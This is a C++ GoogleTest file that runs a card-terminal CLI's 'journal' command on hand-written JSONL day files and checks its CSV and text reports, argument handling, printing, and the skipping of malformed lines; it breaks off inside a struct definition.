// vendaria-ctl journal: the real binary on hand-written journal files in a temporary data
// folder.

#include <gtest/gtest.h>

#include <QDate>
#include <QDir>
#include <QFile>
#include <QProcess>
#include <QProcessEnvironment>
#include <QRegularExpression>
#include <chrono>
#include <iostream>
#include <string>
#include <utility>
#include <vector>

#include "journal/JournalReport.h"
#include "journal/tests/HostileJournalLines.h"
#include "receipts/ReceiptMarkup.h"
#include "settings/SettingsKeys.h"
#include "support/ApiTestProfile.h"
#include "support/PrivateCupsScheduler.h"
#include "support/linux/Fifo.h"
#include "support/linux/PseudoTerminal.h"
#include "transport/JsonWriter.h"

namespace {

// Decodes as UTF-8, so the umlauts in expected texts such as "Eingelöst" compare equal to the
// decoded output. The result is a plain QString, so a placeholder in the literal can still be
// filled with arg().
QString q(const char* text) {
    return QString::fromUtf8(text);
}

// ---- journal lines as the terminal writes them ----

QString line(const char* time, const QString& members) {
    // The time carries only the day of the month and the clock, as in "16T09:01:00"; year and
    // month are fixed to 2026-12. The members go in as raw JSON without braces, so a caller has to
    // escape its own values. Both values are filled in one arg() call, which replaces in a single
    // pass: a percent sign with a digit inside the members stays as it is.
    return QStringLiteral(R"({"time":"2026-12-%1+01:00","system":"11","version":"1.5.0",)"
                          R"("program":"vendaria-retailer",%2})")
        .arg(q(time), members);
}

// A reservation; transaction "" for a refused one.
QString reserve(const char* time, const char* action, const char* card, const char* booked,
                const char* transaction) {
    // An empty transaction selects the refused form, which carries a message but neither a
    // transaction nor a booked amount. The reserved form repeats the requested amount as the
    // booked one, so the two never differ in lines built here.
    const QString outcome =
        *transaction == '\0' ? QStringLiteral(R"("outcome":"refused","message":"Karte gesperrt")")
                             : QStringLiteral(R"("outcome":"reserved","transaction":"%1",)"
                                              R"("bookedAmount":"%2")")
                                   .arg(q(transaction), q(booked));
    return line(time,
                QStringLiteral(R"("step":"reserve","action":"%1","card":"%2","amount":"%3",%4)")
                    .arg(q(action), q(card), q(booked), outcome));
}

// A commit line of another run: only the transaction and what came of it.
QString commit(const char* time, const char* transaction, const char* outcome,
               const char* reference = "") {
    // Without a reference the line carries a message instead, whatever the outcome is, so "sent",
    // "refused" and even "committed" lines can have it. The reference is inserted unescaped: a
    // caller that wants a quote in it passes the backslash of the JSON escape too.
    const QString tail = *reference == '\0'
                             ? QStringLiteral(R"("message":"keine Antwort")")
                             : QStringLiteral(R"("reference":"%1")").arg(q(reference));
    // Action, card and amount are left out on purpose of this form: a report can show them only by
    // joining the line to its reservation through the transaction.
    return line(time, QStringLiteral(R"("step":"commit","transaction":"%1","outcome":"%2",%3)")
                          .arg(q(transaction), q(outcome), tail));
}

// A commit line of the run that reserved: with the booking's members.
QString commitWithMembers(const char* time, const char* transaction, const char* action,
                          const char* card, const char* booked, const char* reference) {
    // Since this form names action, card and booked amount itself, a report can count the booking
    // even when the reservation lies in a day file that is not read.
    return line(time, QStringLiteral(R"("step":"commit","transaction":"%1","outcome":"committed",)"
                                     R"("reference":"%2","action":"%3","card":"%4",)"
                                     R"("bookedAmount":"%5")")
                          .arg(q(transaction), q(reference), q(action), q(card), q(booked)));
}

// A card check is a step of the journal but no booking. It is refused here, yet OutcomesOfOneDay
// expects no row for it and does not count it among its two refused bookings.
QString cardCheck(const char* time) {
    return line(time, QStringLiteral(R"("step":"check","card":"1000000000000009",)"
                                     R"("outcome":"refused","message":"unbekannt")"));
}

// ---- reading the output back ----

// The CSV as rows of fields: BOM checked and dropped, quoted fields unquoted.
std::vector<QStringList> csvRows(const QByteArray& bytes) {
    std::vector<QStringList> rows;
    // Output without the BOM gives no rows at all, not even a header. Callers therefore have to
    // check for an empty result before they take the first row.
    if (!bytes.startsWith("\xEF\xBB\xBF")) {
        return rows;
    }
    const QString text = QString::fromUtf8(bytes.mid(3));
    QStringList row;
    QString field;
    // True while the loop is between an opening quote and its closing one; separators and line
    // ends met in that state belong to the field.
    bool quoted = false;
    for (qsizetype i = 0; i < text.size(); ++i) {
        const QChar c = text.at(i);
        if (quoted) {
            // A quote directly followed by another one stands for a single quote in the field and
            // does not end it. For the input "a""b" the loop opens at the first quote, takes a,
            // sees the doubled pair, adds one quote and skips the second, takes b and closes: the
            // field is a"b.
            const bool doubled = c == u'"' && i + 1 < text.size() && text.at(i + 1) == u'"';
            quoted = c != u'"' || doubled;
            // Appends the character only if the field is still open after it, so the closing quote
            // itself is dropped while a doubled one is kept once.
            field += quoted ? QString(c) : QString();
            i += doubled ? 1 : 0;
        } else if (c == u'"') {
            quoted = true;
        } else if (c == u';' || c == u'\r') {
            // Takes the finished field and leaves an empty one behind for the next. An empty field
            // between two separators is thus kept as an empty string, and the column count stays
            // right.
            row.append(std::exchange(field, {}));
            if (c == u'\r') {
                // A row is added only when its CR is met. Text after the last CR LF is dropped, so
                // a report that forgot its final line end would show up as a missing row.
                rows.push_back(std::exchange(row, {}));
                ++i;  // the LF of CR LF
            }
        } else {
            field += c;
        }
    }
    return rows;
}

// What one run of the binary left behind. Standard output stays raw bytes because tests check its
// BOM and exact byte sequences, while standard error is decoded for comparing texts.
struct JournalRun {
    int exitCode = -1;  // also for a crash
    // When this is set the process was killed and the exit code stays at -1.
    bool timedOut = false;
    QByteArray out;
    QString err;
};

// A profile whose installation config names a data folder with a journal folder in it.
class JournalFixture {
public:
    // Creates the journal folder but no day file, so a test that writes nothing runs against an
    // empty folder, as the EmptyDay case does.
    JournalFixture() {
        m_profile.configure(q("https://localhost/api/"), {}, {});
        QDir().mkpath(journalFolder());
    }

    QString journalFolder() const { return m_profile.dataFolder() + q("/journal"); }
    // The day is given as yyyy-MM-dd. Tests also build the expected messages from this path, so it
    // has to be spelled just as the binary prints it.
    QString fileOf(const char* day) const { return journalFolder() + u'/' + q(day) + q(".jsonl"); }

    // Replaces the whole file of that day, so all lines of a day have to be passed in one call. A
    // line end is added after the last line too, even when that line is deliberately cut short. A
    // failed open ends only this function, not the test that called it.
    void write(const char* day, const QStringList& lines) const {
        QFile file(fileOf(day));
        ASSERT_TRUE(file.open(QIODevice::WriteOnly));
        file.write((lines.join(u'\n') + u'\n').toUtf8());
    }

    // vendaria-ctl journal with these arguments. extraEnvironment: NAME=value pairs for this run
    // (CUPS_SERVER of a private scheduler).
    JournalRun ctl(const QStringList& args, const QStringList& extraEnvironment = {}) const {
        // Sixty seconds is the bound for every journal run that does not choose its own.
        return run(QStringList{q("journal")} + args, std::chrono::seconds(60), extraEnvironment);
    }

    // vendaria-ctl with these arguments, killed when it has not ended within the time.
    JournalRun run(const QStringList& args, std::chrono::seconds timeout,
                   const QStringList& extraEnvironment = {}) const {
        QProcess process;
        QProcessEnvironment env = QProcessEnvironment::systemEnvironment();
        // The profile's pairs come first and the extra ones last, so an extra pair replaces one of
        // the same name. Only the first equals sign separates name and value: "A=b=c" sets A to
        // "b=c".
        for (const QString& pair : m_profile.environment() + extraEnvironment) {
            env.insert(pair.section(u'=', 0, 0), pair.section(u'=', 1));
        }
        process.setProcessEnvironment(env);
        process.start(QStringLiteral(VENDARIA_CTL), args);
        // The child gets end of file on its standard input, so a read from there cannot keep it
        // waiting for the timeout.
        process.closeWriteChannel();
        JournalRun run;
        if (!process.waitForFinished(int(std::chrono::milliseconds(timeout).count()))) {
            run.timedOut = true;
            process.kill();
            // Waits for the killed process to be gone, so that what it had written until then can
            // be collected below.
            process.waitForFinished();
        } else if (process.exitStatus() == QProcess::NormalExit) {
            // Read only after a normal exit. A crash leaves -1, which no test expects, and so
            // cannot pass for a real exit code.
            run.exitCode = process.exitCode();
        }
        run.out = process.readAllStandardOutput();
        run.err = QString::fromUtf8(process.readAllStandardError());
        // Logged for every run, so a failing expectation can be judged from the test's output
        // alone. Each stream is cut at 4000 bytes or characters, which keeps reports over many day
        // files from flooding the log.
        std::cerr << "vendaria-ctl " << args.join(u' ').toStdString() << " -> " << run.exitCode
                  << (run.timedOut ? " (killed: no end in time)" : "") << "\n"
                  << run.out.left(4000).toStdString() << run.err.left(4000).toStdString();
        return run;
    }

    // Tests change the printer setting or the serial port mapping here before they call ctl(),
    // since each call starts a new process.
    apitest::Profile m_profile;
};

// ---- a table of journals and what the report says of them ----

struct JournalCase {
    const char* name;
    // The days need not all lie in the reported range; a file outside it has to leave the report
    // unchanged.
    std::vector<std::pair<const char*, QStringList>> files;  // day -> lines
    // Without --csv, which the CSV test appends itself, so that one case serves both forms of the
    // report.
    QStringList args;
    // Compared as a whole list: the order of the rows and their number count as well.
    std::vector<const char*> rows;   // CSV rows without the header, fields joined by "|"
    // Each entry has to equal a complete output line, spaces included. Further lines in the output
    // are allowed.
    std::vector<const char*> texts;  // lines the text report holds
    // Counted from 1, and taken to be lines of the 2026-12-16 file. An empty list means that
    // standard error has to be empty.
    std::vector<int> skippedLines;   // lines reported as skipped
};

// GoogleTest finds this overload by argument lookup and shows the case's name in its messages
// instead of the raw bytes of the struct.
void PrintTo(const JournalCase& c, std::ostream* os) {
    *os << c.name;
}

// The eight columns in the order in which the rows of the cases are written. Transaction is the
// last one, so a row for a refused reservation ends in two empty fields.
const char* const kHeader =
    "Datum|Uhrzeit|Vorgang|Karte|Betrag (Euro)|Ergebnis|"
    "Buchungsreferenz|Transaktion";

// The totals lines for no booking at all, the sold one first and the redeemed one second. A case
// takes just the one it needs, since a day may have bookings that count in neither total.
const char* const kNoTotals[] = {"Verkauft:                0          0,00 Euro",
                                 "Eingelöst:               0          0,00 Euro"};

// The first two cases fix how commit lines settle a booking. A lone refusal means refused (106),
// and so does "sent" followed by a refusal (203). Once a commit got no answer, a later refusal
// leaves the booking uncertain (104, 204), whereas a later "committed" settles it (103, 205).
// "sent" with nothing after it is uncertain (201), and a reservation without any commit line is
// not finished (107). Only settled bookings enter the totals: 0.10 and 0.20 redeemed give exactly
// 0,30.
std::vector<JournalCase> journalCases() {
    // The range cases fix which files take part and how a row is dated. A booking reserved on the
    // 15th at 23:59:50 and committed on the 16th is one row dated the 15th when both files are
    // read. With the 15th alone it is not finished. With the 16th alone it appears only if the
    // commit line has its own members, and is then dated by the commit at 00:00:10.
    return {
        {"OutcomesOfOneDay",
         {{"2026-12-16",
           {cardCheck("16T09:00:00"),
            reserve("16T09:01:00", "sale", "1000000000000001", "10.00", "101"),
            commitWithMembers("16T09:01:05", "101", "sale", "1000000000000001", "10.00", "R-101"),
            reserve("16T09:10:00", "redemption", "1000000000000002", "0.10", "102"),
            commit("16T09:10:05", "102", "committed", "R-102"),
            reserve("16T09:20:00", "redemption", "1000000000000004", "0.20", "103"),
            commit("16T09:20:05", "103", "no answer"),
            commit("16T09:25:00", "103", "committed", "R-103"),
            reserve("16T09:30:00", "sale", "1000000000000003", "7.50", "104"),
            commit("16T09:30:05", "104", "no answer"), commit("16T09:31:00", "104", "refused"),
            reserve("16T09:40:00", "sale", "1000000000000005", "5", ""),
            reserve("16T09:50:00", "redemption", "1000000000000006", "3", "106"),
            commit("16T09:50:05", "106", "refused"),
            reserve("16T10:00:00", "sale", "1000000000000007", "12.5", "107")}}},
         {q("2026-12-16")},
         {"16.12.2026|09:01:00|Verkauf|1000 0000 0000 0001|10,00|gebucht|R-101|101",
          "16.12.2026|09:10:00|Einlösung|1000 0000 0000 0002|0,10|gebucht|R-102|102",
          "16.12.2026|09:20:00|Einlösung|1000 0000 0000 0004|0,20|gebucht|R-103|103",
          "16.12.2026|09:30:00|Verkauf|1000 0000 0000 0003|7,50|ungewiss||104",
          "16.12.2026|09:40:00|Verkauf|1000 0000 0000 0005|5,00|abgelehnt||",
          "16.12.2026|09:50:00|Einlösung|1000 0000 0000 0006|3,00|abgelehnt||106",
          "16.12.2026|10:00:00|Verkauf|1000 0000 0000 0007|12,50|nicht abgeschlossen||107"},
         {"Buchungsjournal vom 16.12.2026", "Verkauft:                1         10,00 Euro",
          "Eingelöst:               2          0,30 Euro", "Abgelehnt:               2",
          "Nicht abgeschlossen:     1", "Ungewiss:                1",
          "Transaktion 104 (Verkauf 1000 0000 0000 0003, 7,50 Euro): prüfen mit",
          "  vendaria-ctl receipt 104 --output beleg.pdf"},
         {}},
        {"CommitSentBeforeItsAnswer",
         {{"2026-12-16",
           {reserve("16T11:00:00", "sale", "1000000000000011", "5", "201"),
            commit("16T11:00:05", "201", "sent"),
            reserve("16T11:10:00", "sale", "1000000000000012", "6", "202"),
            commit("16T11:10:05", "202", "sent"),
            commit("16T11:10:06", "202", "committed", "R-202"),
            reserve("16T11:20:00", "sale", "1000000000000013", "7", "203"),
            commit("16T11:20:05", "203", "sent"), commit("16T11:20:06", "203", "refused"),
            reserve("16T11:30:00", "redemption", "1000000000000014", "8", "204"),
            commit("16T11:30:05", "204", "sent"), commit("16T11:30:06", "204", "no answer"),
            commit("16T11:31:00", "204", "sent"), commit("16T11:31:01", "204", "refused"),
            reserve("16T11:40:00", "redemption", "1000000000000015", "9", "205"),
            commit("16T11:40:05", "205", "sent"), commit("16T11:40:06", "205", "no answer"),
            line("16T11:45:00", QStringLiteral(R"("step":"commit","transaction":"205",)"
                                               R"("outcome":"committed","reference":"R-205",)"
                                               R"("confirmation":"receipt")"))}}},
         {q("2026-12-16")},
         {"16.12.2026|11:00:00|Verkauf|1000 0000 0000 0011|5,00|ungewiss||201",
          "16.12.2026|11:10:00|Verkauf|1000 0000 0000 0012|6,00|gebucht|R-202|202",
          "16.12.2026|11:20:00|Verkauf|1000 0000 0000 0013|7,00|abgelehnt||203",
          "16.12.2026|11:30:00|Einlösung|1000 0000 0000 0014|8,00|ungewiss||204",
          "16.12.2026|11:40:00|Einlösung|1000 0000 0000 0015|9,00|gebucht|R-205|205"},
         {"Verkauft:                1          6,00 Euro",
          "Eingelöst:               1          9,00 Euro", "Abgelehnt:               1",
          "Ungewiss:                2"},
         {}},
        {"CutOffLastLine",
         {{"2026-12-16",
           {reserve("16T09:01:00", "sale", "1000000000000001", "10", "101"),
            commit("16T09:01:05", "101", "committed", "R-101"),
            commit("16T09:02:00", "101", "committed", "R-101").chopped(9)}}},
         {q("2026-12-16")},
         {"16.12.2026|09:01:00|Verkauf|1000 0000 0000 0001|10,00|gebucht|R-101|101"},
         {"Verkauft:                1         10,00 Euro", "Ungewiss:                0"},
         {3}},
        {"RangeOverTwoFiles",
         {{"2026-12-15",
           {reserve("15T18:00:00", "sale", "1000000000000001", "20", "101"),
            commit("15T18:00:05", "101", "committed", "R-101")}},
          {"2026-12-16",
           {reserve("16T08:00:00", "sale", "1000000000000002", "0.05", "102"),
            commit("16T08:00:05", "102", "committed", "R-102")}},
          {"2026-12-17",
           {reserve("17T08:00:00", "sale", "1000000000000003", "99", "103"),
            commit("17T08:00:05", "103", "committed", "R-103")}}},
         {q("--from"), q("2026-12-15"), q("--to"), q("2026-12-16")},
         {"15.12.2026|18:00:00|Verkauf|1000 0000 0000 0001|20,00|gebucht|R-101|101",
          "16.12.2026|08:00:00|Verkauf|1000 0000 0000 0002|0,05|gebucht|R-102|102"},
         {"Buchungsjournal vom 15.12.2026 bis 16.12.2026", "15.12.2026", "16.12.2026",
          "Verkauft:                2         20,05 Euro"},
         {}},
        {"CommitInALaterFileJoinsItsReservation",
         {{"2026-12-15", {reserve("15T23:59:50", "redemption", "1000000000000002", "4", "102")}},
          {"2026-12-16", {commit("16T00:00:10", "102", "committed", "R-102")}}},
         {q("--from"), q("2026-12-15"), q("--to"), q("2026-12-16")},
         {"15.12.2026|23:59:50|Einlösung|1000 0000 0000 0002|4,00|gebucht|R-102|102"},
         {"Eingelöst:               1          4,00 Euro", "Nicht abgeschlossen:     0"},
         {}},
        {"ReservationBeforeTheDayIsNotFinished",
         {{"2026-12-15", {reserve("15T23:59:50", "redemption", "1000000000000002", "4", "102")}},
          {"2026-12-16", {commit("16T00:00:10", "102", "committed", "R-102")}}},
         {q("2026-12-15")},
         {"15.12.2026|23:59:50|Einlösung|1000 0000 0000 0002|4,00|nicht abgeschlossen||102"},
         {kNoTotals[1], "Nicht abgeschlossen:     1"},
         {}},
        {"CommitWithItsOwnMembersCountsWithoutItsReservation",
         {{"2026-12-15", {reserve("15T23:59:50", "sale", "1000000000000001", "15", "101")}},
          {"2026-12-16",
           {commitWithMembers("16T00:00:10", "101", "sale", "1000000000000001", "15.00",
                              "R-101")}}},
         {q("2026-12-16")},
         {"16.12.2026|00:00:10|Verkauf|1000 0000 0000 0001|15,00|gebucht|R-101|101"},
         {"Verkauft:                1         15,00 Euro"},
         {}},
        {"QuotesAFieldWithSeparatorOrQuote",
         {{"2026-12-16",
           {reserve("16T09:01:00", "sale", "1000000000000001", "10", "101"),
            commit("16T09:01:05", "101", "committed", R"(R;\"1\")")}}},
         {q("2026-12-16")},
         {"16.12.2026|09:01:00|Verkauf|1000 0000 0000 0001|10,00|gebucht|R;\"1\"|101"},
         {},
         {}},
        {"EmptyDay",
         {},
         {q("2026-12-16")},
         {},
         {"Keine Buchungen.", kNoTotals[0], kNoTotals[1], "Ungewiss:                0"},
         {}},
    };
}

class JournalReportTest : public testing::TestWithParam<JournalCase>, public JournalFixture {
protected:
    // Runs after the fixture's constructor has made the journal folder, which the files need in
    // order to be opened for writing.
    void SetUp() override {
        for (const auto& [day, lines] : GetParam().files) {
            write(day, lines);
        }
    }
};

TEST_P(JournalReportTest, CsvHasOneRowPerBooking) {
    const JournalRun run = ctl(GetParam().args + QStringList{q("--csv")});

    EXPECT_EQ(run.exitCode, 0);
    std::vector<QStringList> rows = csvRows(run.out);
    // Stops the test here, because front() and erase() below must not be called on an empty
    // vector.
    ASSERT_FALSE(rows.empty()) << "no CSV with BOM";
    EXPECT_EQ(rows.front().join(u'|'), q(kHeader));
    // Leaves only bookings. For a day without any, nothing remains and the expected list is empty
    // as well.
    rows.erase(rows.begin());
    QStringList got;
    for (const QStringList& row : rows) {
        got.append(row.join(u'|'));
    }
    QStringList expected;
    for (const char* row : GetParam().rows) {
        expected.append(q(row));
    }
    EXPECT_EQ(got, expected);
}

TEST_P(JournalReportTest, TextHasTotalsAndWarnings) {
    const JournalRun run = ctl(GetParam().args);

    EXPECT_EQ(run.exitCode, 0);
    const QStringList lines = QString::fromUtf8(run.out).split(u'\n');
    for (const char* expected : GetParam().texts) {
        EXPECT_TRUE(lines.contains(q(expected))) << expected;
    }
    QStringList warnings;
    for (const int skipped : GetParam().skippedLines) {
        warnings.append(QStringLiteral("Zeile %1 in %2 ist keine vollständige Journalzeile und "
                                       "wurde übersprungen.")
                            .arg(skipped)
                            .arg(fileOf("2026-12-16")));
    }
    EXPECT_EQ(run.err.split(u'\n', Qt::SkipEmptyParts), warnings);
}

// The case names become part of the test names, so they have to be unique and consist of letters
// and digits.
INSTANTIATE_TEST_SUITE_P(Journals, JournalReportTest, testing::ValuesIn(journalCases()),
                         [](const auto& info) { return std::string(info.param.name); });

// ---- the command line ----

class JournalCommandTest : public testing::Test, public JournalFixture {};

TEST_F(JournalCommandTest, WrongArgumentsShowTheUsage) {
    // Malformed or impossible dates, two dates, half a range, a range that runs backwards, a date
    // together with a range, repeated options, an option without its value, --csv together with
    // --print, and an option the command does not take.
    const QList<QStringList> cases = {
        {q("16.12.2026")},
        {q("2026-12-32")},
        {q("2026-12-1")},
        {q("2026-12-16"), q("2026-12-17")},
        {q("--from"), q("2026-12-15")},
        {q("--to"), q("2026-12-15")},
        {q("--from"), q("2026-12-16"), q("--to"), q("2026-12-15")},
        {q("2026-12-16"), q("--from"), q("2026-12-15"), q("--to"), q("2026-12-16")},
        {q("--from"), q("2026-12-15"), q("--from"), q("2026-12-15"), q("--to"), q("2026-12-16")},
        {q("--from")},
        {q("--csv"), q("--csv")},
        {q("--csv"), q("--print")},
        {q("--settle"), q("--settle")},
        {q("--pdf")},
    };
    for (const QStringList& args : cases) {
        const JournalRun run = ctl(args);
        // The arguments are added to the message because all cases share one test and the failing
        // one could not be told otherwise.
        EXPECT_EQ(run.exitCode, 2) << args.join(u' ').toStdString();
        EXPECT_TRUE(run.out.isEmpty());
        EXPECT_TRUE(run.err.startsWith(q("Aufruf: vendaria-ctl"))) << run.err.toStdString();
    }
}

TEST_F(JournalCommandTest, WithoutADateReportsToday) {
    // Kept in a variable because the char pointer handed to write() points into it.
    const QByteArray today = QDate::currentDate().toString(q("yyyy-MM-dd")).toUtf8();
    // The lines are stamped 16 December 2026 whatever today is. That they are counted shows that
    // the name of the file, not the time inside it, decides which day a line belongs to.
    write(today.constData(), {reserve("16T09:01:00", "sale", "1000000000000001", "10", "101"),
                              commit("16T09:01:05", "101", "committed", "R-101")});

    const JournalRun run = ctl({});

    EXPECT_EQ(run.exitCode, 0);
    EXPECT_TRUE(run.out.contains("Verkauft:                1         10,00 Euro"));
}

TEST_F(JournalCommandTest, AFileThatCannotBeReadFails) {
    ASSERT_TRUE(QDir().mkpath(fileOf("2026-12-16")));  // a folder where the file should be
    write("2026-12-15", {reserve("15T09:01:00", "sale", "1000000000000001", "10", "101")});

    const JournalRun run = ctl({q("--from"), q("2026-12-15"), q("--to"), q("2026-12-16")});

    EXPECT_EQ(run.exitCode, 1);
    EXPECT_TRUE(run.err.startsWith(
        QStringLiteral("Die Datei %1 kann nicht gelesen werden").arg(fileOf("2026-12-16"))))
        << run.err.toStdString();
    // The other day of the range is still reported: the one open reservation comes from the file
    // of the 15th. The unreadable file changes the exit code and adds its message, but does not
    // suppress the report.
    EXPECT_TRUE(run.out.contains("Nicht abgeschlossen:     1"));
}

TEST_F(JournalCommandTest, PrintsTheTextOnTheSerialPrinter) {
    testsupport::PseudoTerminal printer{testsupport::PseudoTerminal::Master::Read};
    // Has to hold before the next line, which maps COM5 to the terminal's slave path.
    ASSERT_TRUE(printer.isOpen());
    m_profile.mapSerialPort(5, printer.slavePath());
    m_profile.settings().write(settings::Key::printer, q("A2 Micro an COM5"));
    write("2026-12-16", {reserve("16T09:01:00", "sale", "1000000000000001", "10", "101"),
                         commit("16T09:01:05", "101", "no answer")});
    // The expected slip is made in this process by the journal library from the same files, so the
    // test checks that the binary sends this text to the printer and not how the text is worded.
    const QString text = journal::formatJournalSlip(
        journal::readJournal(journalFolder(), QDate(2026, 12, 16), QDate(2026, 12, 16)));
    // Makes sure that the slip has a line that had to be wrapped. The command is 43 characters
    // long in one piece; broken before --output it gives lines of 24 and 20 characters, the second
    // with its indent.
    ASSERT_TRUE(text.contains(q("vendaria-ctl receipt 101\n  --output beleg.pdf")));
    for (const QString& line : text.split(u'\n')) {
        // The slip's limit is 32 characters a line.
        EXPECT_LE(line.size(), 32) << line.toStdString();
    }

    const JournalRun run = ctl({q("2026-12-16"), q("--print")});

    EXPECT_EQ(run.exitCode, 0) << run.err.toStdString();
    // The whole output is this confirmation: with --print the report itself does not go to
    // standard output.
    EXPECT_EQ(run.out, QByteArray("Das Journal wurde gedruckt.\n"));
    const QByteArray expected = receipts::ReceiptMarkup::bytes(text);
    // The slip text is turned into printer bytes first, and what arrives at the terminal's master
    // end is compared with those bytes, not with the text.
    EXPECT_EQ(printer.receiveAtLeast(expected.size()), expected);
}

// A CUPS printer in the "printer" setting gets the report as a PDF job.
TEST_F(JournalCommandTest, PrintsAPdfOnACupsPrinter) {
    if (testsupport::PrivateCupsScheduler::program().isEmpty()) {
        GTEST_SKIP() << "cupsd is not installed (scripts/install-deps.sh installs cups)";
    }
    testsupport::PrivateCupsScheduler cups;
    // Compared with an empty string instead of a flag, so that a failure shows the text that
    // start() returned. The call for the printer below is checked the same way.
    ASSERT_EQ(cups.start(), QString());
    const QString printed = cups.path("journal.pdf");
    ASSERT_EQ(cups.addCapturePrinter(q("Buero-Laser"), printed), QString());
    m_profile.settings().write(settings::Key::printer, q("Buero-Laser"));
    write("2026-12-16", {reserve("16T09:01:00", "sale", "1000000000000001", "10", "101"),
                         commit("16T09:01:05", "101", "committed")});

    const JournalRun run =
        ctl({q("2026-12-16"), q("--print")}, {q("CUPS_SERVER=") + cups.socket()});

    EXPECT_EQ(run.exitCode, 0) << run.err.toStdString();
    EXPECT_EQ(run.out, QByteArray("Das Journal wurde gedruckt.\n"));
    // The scheduler works on a job after the command has handed it over, so the captured file may
    // be incomplete until the job has ended.
    ASSERT_TRUE(cups.waitForJobsToEnd(q("Buero-Laser")));
    const auto jobs = cups.jobs(q("Buero-Laser"));
    // Has to stop the test on a mismatch, because the first job is read next.
    ASSERT_EQ(jobs.size(), 1);
    EXPECT_EQ(jobs[0].title, q("Buchungsjournal"));
    QFile file(printed);
    ASSERT_TRUE(file.open(QIODevice::ReadOnly));
    // Only the file's signature is checked, which shows that a PDF arrived and not the slip text
    // of the serial printer.
    EXPECT_TRUE(file.readAll().startsWith("%PDF-"));
}

struct PrintFailureCase {
    const char* name;
    const char* printer;
    // An empty reason matches anything, so NoSchedulerAnswers checks only the fixed introduction
    // and leaves the wording that follows open.
    const char* reason;  // start of what follows "Drucken fehlgeschlagen: "
};

void PrintTo(const PrintFailureCase& c, std::ostream* out) {
    *out << c.name;
}

class JournalPrintFailure : public testing::TestWithParam<PrintFailureCase>,
                            public JournalFixture {};

TEST_P(JournalPrintFailure, IsReportedWithItsReason) {
    // No journal file is written: the run has to fail at the printer even for a day without
    // bookings.
    m_profile.settings().write(settings::Key::printer, q(GetParam().printer));
    // No scheduler answers at this socket.
    const JournalRun run = ctl({q("2026-12-16"), q("--print")},
                               {q("CUPS_SERVER=") + m_profile.root() + q("/no-cups.sock")});
    EXPECT_EQ(run.exitCode, 1);
    // The confirmation must not appear when printing failed, since standard output is where a
    // successful run puts it.
    EXPECT_TRUE(run.out.isEmpty());
    EXPECT_TRUE(run.err.contains(q("Drucken fehlgeschlagen: ") + q(GetParam().reason)))
        << run.err.toStdString();
}

INSTANTIATE_TEST_SUITE_P(Printers, JournalPrintFailure,
                         testing::Values(PrintFailureCase{"NoPrinterSet", "",
                                                          "Es ist kein Drucker für Belege "
                                                          "eingestellt"},
                                         PrintFailureCase{"NoSchedulerAnswers", "Buero-Laser", ""}),
                         [](const auto& info) { return std::string(info.param.name); });

// ---- hostile journal lines ----

QString skippedLine(const QString& file, int line) {
    // Has to be the complete line, as the test compares the list of warnings for equality. The
    // path is filled in last, so that nothing inside it can be taken for a placeholder.
    return QStringLiteral(
               "Zeile %1 in %2 ist keine vollständige Journalzeile und wurde "
               "übersprungen.")
        .arg(line)
        .arg(file);
}

// Every line of the table of lines that are no step, each in a day file of its own between two
// bookings: the report goes on, names each skipped line, and counts the bookings alone.
TEST_F(JournalCommandTest, ALineThatIsNoStepIsSkippedWithAWarning) {
    const std::vector<journaltest::HostileLine> hostile = journaltest::hostileJournalLines();
    const QDate first(2026, 1, 1);
    QStringList warnings;
    for (size_t i = 0; i < hostile.size(); ++i) {
        // Gives each line its own day: index 0 is 2026-01-01, index 31 is 2026-02-01. The times
        // inside the files do not match these days, which does not matter because the file name
        // decides.
        const QByteArray day = first.addDays(qint64(i)).toString(q("yyyy-MM-dd")).toUtf8();
        // The index makes the transactions unique over all files of the range. With a repeated
        // one, a commit could join a reservation from another day and the count would no longer
        // show which bookings survived.
        const QByteArray before = "A" + QByteArray::number(qulonglong(i));
        const QByteArray after = "B" + QByteArray::number(qulonglong(i));
        write(day.constData(),
              {reserve("16T09:00:00", "sale", "1000000000000001", "1", before.constData()),
               commit("16T09:00:05", before.constData(), "committed", "R"),
               QString::fromUtf8(hostile[i].line),
               reserve("16T09:10:00", "sale", "1000000000000001", "1", after.constData()),
               commit("16T09:10:05", after.constData(), "committed", "R")});
        warnings.append(skippedLine(fileOf(day.constData()), 3));
    }
    // Both ends of the range are included, hence the minus one: n files end n - 1 days after the
    // first.
    const QStringList range{q("--from"), first.toString(q("yyyy-MM-dd")), q("--to"),
                            first.addDays(qint64(hostile.size()) - 1).toString(q("yyyy-MM-dd"))};

    const JournalRun text = ctl(range);
    const JournalRun csv = ctl(range + QStringList{q("--csv")});

    EXPECT_EQ(text.exitCode, 0);
    EXPECT_EQ(text.err.split(u'\n', Qt::SkipEmptyParts), warnings);
    // Each file holds two bookings of one euro, so the number and the sum are both twice the
    // number of lines. The widths 4 and 9 rebuild the report's columns: 20 lines give 40
    // right-aligned in four places and 40,00 Euro after it.
    EXPECT_TRUE(text.out.contains(QStringLiteral("Verkauft:             %1  %2,00 Euro\n")
                                      .arg(2 * hostile.size(), 4)
                                      .arg(2 * hostile.size(), 9)
                                      .toUtf8()));
    EXPECT_EQ(csv.exitCode, 0);
    // One row more than there are bookings, for the header.
    EXPECT_EQ(csvRows(csv.out).size(), 2 * hostile.size() + 1);
}

// The doctor reads the same lines: it ends normally and still names the uncertain booking.
TEST_F(JournalCommandTest, TheDoctorGoesOnPastLinesThatAreNoStep) {
    QStringList lines;
    for (const journaltest::HostileLine& hostile : journaltest::hostileJournalLines()) {
        lines.append(QString::fromUtf8(hostile.line));
    }
    // Placed after all the bad lines, so it is found only if reading went on to the end of the
    // file.
    lines.append(reserve("16T09:00:00", "sale", "1000000000000001", "5", "U-1"));
    lines.append(commit("16T09:00:05", "U-1", "no answer"));
    // Named after today, so that the booking falls into the seven days the doctor's message speaks
    // of.
    write(QDate::currentDate().toString(q("yyyy-MM-dd")).toUtf8().constData(), lines);

    // The qualification is needed: inside its own initializer the plain name run would mean the
    // variable being declared and not the method.
    const JournalRun run = this->run({q("doctor")}, std::chrono::seconds(60));

    EXPECT_FALSE(run.timedOut);
    EXPECT_EQ(run.exitCode, 1) << "the service of this profile does not answer";
    EXPECT_TRUE(
        run.out.contains("Buchungsjournal: 1 ungewisse Buchung(en) in den letzten 7 Tagen"));
    EXPECT_TRUE(run.out.contains("vendaria-ctl receipt U-1 --output beleg.pdf"));
}

// ---- what stands in a day file's place, and files past their bounds ----

struct FileCase {
    const char* name;
    // Puts something at the path of the day file before the binary starts. The lambdas in the
    // table capture nothing, which lets them convert to this pointer type. An assertion that fails
    // inside one ends only the lambda.
    void (*plant)(const QString& dayFile);
    int exitCode;
